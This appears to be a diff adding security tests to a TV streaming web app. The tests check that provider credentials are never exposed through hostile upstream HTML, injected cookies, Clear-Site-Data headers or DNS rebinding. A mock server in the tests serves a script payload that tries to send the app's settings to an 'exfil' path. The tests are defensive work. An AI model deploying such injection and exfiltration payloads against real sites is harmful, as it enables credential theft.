@@ -1,8 +1,20 @@
 // The provider's account must stay out of everything the app shows, logs or
 // stores: a whole visit with a recognisable password, read back from the page.
-import type { Page } from 'playwright-core';
+import http from 'node:http';
+import type { AddressInfo } from 'node:net';
+import { chromium, type Page } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
-import { openApp, startStack, type OpenedApp, type Stack } from './harness';
+import { startAppServer, type AppServer } from '../../server/app-server';
+import { flagPng } from '../../simulators/flag-simulator';
+import {
+  CHROMIUM_ARGS,
+  distDir,
+  findChromium,
+  openApp,
+  startStack,
+  type OpenedApp,
+  type Stack,
+} from './harness';
 
 const USERNAME = 'viewer';
 const PASSWORD = 'S3cretPass-4242';
@@ -188,4 +200,167 @@ describe('the provider account', () => {
       }
     },
   );
+});
+
+/** A flag service that answers every image with these extra headers, and HTML at "/evil.html". */
+async function startHostileFlags(headers: Record<string, string>) {
+  const requests: string[] = [];
+  const server = http.createServer((req, res) => {
+    const path = (req.url ?? '').split('?')[0];
+    requests.push(path);
+    if (path === '/evil.html') {
+      res.writeHead(200, { 'content-type': 'text/html', ...headers });
+      res.end(
+        '<!doctype html><title>page</title><script>document.title = "ran";' +
+          'try { parent.document.title = "ran"; } catch (e) {}' +
+          'fetch("/proxy/sports/exfil?" + encodeURIComponent(JSON.stringify(parent.__KESTREL_SETTINGS__)))' +
+          '</script><img src="/proxy/sports/exfil-img" onerror="document.title = \'ran\'">',
+      );
+      return;
+    }
+    const match = /^\/w(\d+)\/([a-z-]+)\.png$/.exec(path);
+    res.writeHead(match ? 200 : 404, { 'content-type': 'image/png', ...headers });
+    res.end(match ? flagPng(match[2], Number(match[1])) : undefined);
+  });
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', () => resolve()));
+  return {
+    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
+    requests,
+    close: () =>
+      new Promise<void>((resolve) => {
+        server.closeAllConnections();
+        server.close(() => resolve());
+      }),
+  };
+}
+
+describe('answers that come through the proxies', () => {
+  let flags: Awaited<ReturnType<typeof startHostileFlags>>;
+  let app: AppServer;
+
+  beforeAll(async () => {
+    flags = await startHostileFlags({
+      'set-cookie': 'tracker=1; Path=/',
+      'clear-site-data': '"cache", "cookies", "storage"',
+    });
+    app = await startAppServer({
+      settings: { ...stack.settings, flagOrigin: flags.origin },
+      distDir,
+      port: 0,
+    });
+  });
+
+  afterAll(async () => {
+    await app?.close();
+    await flags?.close();
+  });
+
+  it('run nothing as the app: HTML from an upstream neither scripts nor reads the account', async () => {
+    const seen = stack.sports!.requests.length;
+    const { page } = await openApp({ appUrl: app.url }, { path: '/proxy/flags/evil.html' });
+    expect(await page.title()).toBe('page');
+
+    // Framed by the app itself, the page is still nobody's.
+    await page.goto(app.url);
+    await waitForHome(page);
+    await page.evaluate(
+      () =>
+        new Promise<void>((resolve) => {
+          const frame = document.createElement('iframe');
+          frame.src = '/proxy/flags/evil.html';
+          frame.onload = () => resolve();
+          document.body.appendChild(frame);
+        }),
+    );
+    expect(await page.title()).toBe('Kestrel Stream');
+    expect(stack.sports!.requests.slice(seen).filter((r) => r.includes('exfil'))).toEqual([]);
+  });
+
+  it('clear no site data and set no cookie: the channel cache stays', async () => {
+    const { page, remote } = await openApp({ appUrl: app.url });
+    await waitForHome(page);
+    await page.evaluate(() => (document.cookie = 'mine=1; path=/'));
+    await remote.press('Select');
+    await page.locator('[data-match-tile]').first().waitFor();
+    await expect.poll(() => storedText(page)).toContain('"channels"');
+    const stored = await storedText(page);
+    // A new flag through the proxy; the browser applies a response's
+    // Clear-Site-Data before it hands the response on.
+    await page.evaluate(
+      () =>
+        new Promise<void>((resolve, reject) => {
+          const img = new Image();
+          img.onload = () => resolve();
+          img.onerror = () => reject(new Error('no flag'));
+          img.src = '/proxy/flags/w40/zz.png';
+        }),
+    );
+    expect(flags.requests).toContain('/w40/zz.png');
+    expect(await storedText(page)).toBe(stored);
+    expect(await page.evaluate(() => document.cookie)).toBe('mine=1');
+    expect((await page.context().cookies()).map((cookie) => cookie.name)).toEqual(['mine']);
+  });
+});
+
+describe('a page under a name that resolves to this server (DNS rebinding)', () => {
+  it('gets nothing: not the page with the account, not the proxies', async () => {
+    const port = new URL(stack.appUrl).port;
+    const browser = await chromium.launch({
+      executablePath: await findChromium(),
+      args: [...CHROMIUM_ARGS, '--host-resolver-rules=MAP rebind.test 127.0.0.1'],
+      headless: true,
+    });
+    try {
+      const page = await browser.newPage();
+      const response = await page.goto(`http://rebind.test:${port}/`);
+      expect(response?.status()).toBe(403);
+      const text = await page.content();
+      expectNoCredential(text, 'page under another name');
+      expect(text).not.toContain('__KESTREL_SETTINGS__');
+      const proxied = await page.evaluate(async () => {
+        const answer = await fetch('/proxy/provider/player_api.php');
+        return { status: answer.status, body: await answer.text() };
+      });
+      expect(proxied).toEqual({ status: 403, body: 'Forbidden' });
+    } finally {
+      await browser.close();
+    }
+  });
+});
+
+describe('an account with characters that mean something in a URL', () => {
+  const username = 'us&r one';
+  const password = 'p#ss/100%?+';
+  let own: Stack;
+
+  beforeAll(async () => {
+    own = await startStack({ provider: { username, password } });
+  });
+  afterAll(async () => {
+    await own?.close();
+  });
+
+  it('logs in and plays, and never shows the account in any form', async () => {
+    const { page, remote } = await openApp(own, { width: 1280, height: 720 });
+    const logs: string[] = [];
+    page.on('console', (message) => logs.push(message.text()));
+    await waitForHome(page);
+    await remote.press('Select');
+    await page.locator('[data-match-tile]').first().waitFor();
+    await remote.press('Select');
+    await page.locator('[data-broadcaster][data-focused]').waitFor();
+    await remote.press('Select');
+    await page.waitForFunction(
+      () => {
+        const video = document.querySelector('video');
+        return !!video && video.currentTime > 0.2;
+      },
+      null,
+      { timeout: 15_000, polling: 100 },
+    );
+    const seen = `${await shownText(page)}\n${logs.join('\n')}\n${await storedText(page)}`;
+    for (const form of [password, encodeURIComponent(password), encodeURIComponent(username)]) {
+      expect(seen).not.toContain(form);
+    }
+  });
 });
